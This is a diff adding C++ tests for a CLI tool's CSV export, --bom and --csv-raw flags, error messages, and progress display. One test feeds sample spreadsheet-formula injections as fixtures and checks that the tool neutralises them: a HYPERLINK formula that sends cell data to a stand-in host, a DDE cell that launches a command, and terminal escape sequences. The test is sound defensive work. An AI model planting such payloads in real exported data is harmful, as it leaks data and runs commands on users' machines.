@@ -67,6 +67,13 @@ TEST(OutputFlags, CSVAndJQAcrossAnswers) {
       {{"part", "personal", "users", "--bom", "-o", "csv"},
        "\xEF\xBB\xBF"
        "displayName,userId,team\r\n王芳,u1,\r\n,u2,\"T,1\"\r\n"},
+      // --bom takes no value: the words after it still name the generated commands.
+      {{"--bom", "service", "part", "part-personal-query", "users", "-o", "csv"},
+       "\xEF\xBB\xBF"
+       "displayName,userId,team\r\n王芳,u1,\r\n,u2,\"T,1\"\r\n"},
+      {{"service", "part", "--bom", "part-personal-query", "users", "-o", "csv"},
+       "\xEF\xBB\xBF"
+       "displayName,userId,team\r\n王芳,u1,\r\n,u2,\"T,1\"\r\n"},
       // --jq on the raw answer, a plain path keeping the integer exact, and a formatted view.
       {{"part", "personal", "users", "--jq", ".[].userId"}, "u1\nu2\n"},
       {{"part", "personal", "users", "--jq", ".[1]"}, "{\"team\":\"T,1\",\"userId\":\"u2\"}\n"},
@@ -93,6 +100,57 @@ TEST(OutputFlags, FormattedSearchInCSV) {
   EXPECT_EQ(r.out.substr(r.out.size() - 2), "\r\n");
 }
 
+// Text a spreadsheet would run as a formula gets a ' before it, in cells and header labels,
+// unless --csv-raw asks for it untouched; numbers never change. Control characters are data in
+// a file or pipe and escapes at a terminal.
+TEST(OutputFlags, CSVGuardsFormulasAndTerminals) {
+  test::TestServer server;
+  SignedInHome home{server.BaseURL()};
+  server.Reply("GET", kUsers, 200,
+               R"J([{"=k":"=HYPERLINK(\"http://x/?\"&A1,\"click\")",)J"
+               R"J("a":"@SUM(1+1)*cmd|' /C calc'!A0","b":"+1+cmd","c":"-2-3","d":"\tx","e":"\rx",)J"
+               R"J("n":-5,"s":"-5.50","t":"1,a\u001b]0;pwned\u0007\u001b[2J","u":"x\ny"}])J");
+  const std::string header = "'=k,a,b,c,d,e,n,s,t,u\r\n";
+  const std::string guarded =
+      "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"click\"\")\",'@SUM(1+1)*cmd|' /C calc'!A0,'+1+cmd,"
+      "'-2-3,'\tx,\"'\rx\",-5,-5.50,";
+  struct Case {
+    std::string name;
+    std::vector<std::string> flags;
+    bool terminal;
+    std::string want;
+  };
+  std::vector<Case> cases = {
+      {"to a file", {}, false, header + guarded + "\"1,a\x1b]0;pwned\x07\x1b[2J\",\"x\ny\"\r\n"},
+      {"raw to a file",
+       {"--csv-raw"},
+       false,
+       "=k,a,b,c,d,e,n,s,t,u\r\n"
+       "\"=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"click\"\")\",@SUM(1+1)*cmd|' /C calc'!A0,+1+cmd,"
+       "-2-3,\tx,\"\rx\",-5,-5.50,\"1,a\x1b]0;pwned\x07\x1b[2J\",\"x\ny\"\r\n"},
+      {"to a terminal",
+       {},
+       true,
+       header + "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"click\"\")\",'@SUM(1+1)*cmd|' /C calc'!A0,"
+                "'+1+cmd,'-2-3,'\\tx,'\\rx,-5,-5.50,\"1,a\\x1b]0;pwned\\a\\x1b[2J\",\"x\ny\"\r\n"},
+      {"raw to a terminal: still no control reaches it",
+       {"--csv-raw"},
+       true,
+       "=k,a,b,c,d,e,n,s,t,u\r\n"
+       "\"=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"click\"\")\",@SUM(1+1)*cmd|' /C calc'!A0,+1+cmd,"
+       "-2-3,\\tx,\\rx,-5,-5.50,\"1,a\\x1b]0;pwned\\a\\x1b[2J\",\"x\ny\"\r\n"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    std::vector<std::string> args{"part", "personal", "users", "-o", "csv"};
+    args.insert(args.end(), c.flags.begin(), c.flags.end());
+    auto r = RunCLI(args, home.Env(), "", "qor-cli",
+                    [&](cmdutil::Factory& f) { f.io.outIsTerminal = c.terminal; });
+    ASSERT_EQ(r.status, 0) << r.err;
+    EXPECT_EQ(r.out, c.want);
+  }
+}
+
 TEST(OutputFlags, ErrorsAreOneLine) {
   PartService svc;
   struct Case {
@@ -111,6 +169,8 @@ TEST(OutputFlags, ErrorsAreOneLine) {
       {{"part", "search", "--jq", " "}, "Error: --jq needs an expression\n"},
       {{"part", "search", "--bom"}, "Error: --bom only applies to -o csv\n"},
       {{"part", "search", "--bom", "-o", "table"}, "Error: --bom only applies to -o csv\n"},
+      {{"part", "search", "--csv-raw"}, "Error: --csv-raw only applies to -o csv\n"},
+      {{"part", "search", "--csv-raw", "-o", "json"}, "Error: --csv-raw only applies to -o csv\n"},
       {{"part", "search", "--jq", ".list | map(.id"}, "Error: --jq: syntax error"},
       {{"part", "search", "--jq", ".list.x"}, "Error: --jq: Cannot index array with "},
       {{"part", "stock", "distribution", "--id", "77", "-o", "csv"},
@@ -165,8 +225,19 @@ TEST(OutputFlags, ProgressDisplayByTerminalAndEnvironment) {
       {"lines forced on a terminal", true, {{"QOR_CLI_PROGRESS", "lines"}}, false, true},
       {"off on a terminal", true, {{"QOR_CLI_PROGRESS", "off"}}, false, false},
       {"off without terminal", false, {{"QOR_CLI_PROGRESS", "off"}}, false, false},
-      {"NO_COLOR", true, {{"NO_COLOR", "1"}}, false, true},
+      {"NO_COLOR on a terminal only turns colour off: live line",
+       true,
+       {{"NO_COLOR", "1"}, {"TERM", "xterm"}},
+       true,
+       false},
+      {"NO_COLOR without terminal: protocol lines", false, {{"NO_COLOR", "1"}}, false, true},
+      {"NO_COLOR and lines forced",
+       true,
+       {{"NO_COLOR", "1"}, {"QOR_CLI_PROGRESS", "lines"}},
+       false,
+       true},
       {"dumb terminal", true, {{"TERM", "dumb"}}, false, true},
+      {"dumb terminal with NO_COLOR", true, {{"TERM", "dumb"}, {"NO_COLOR", "1"}}, false, true},
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
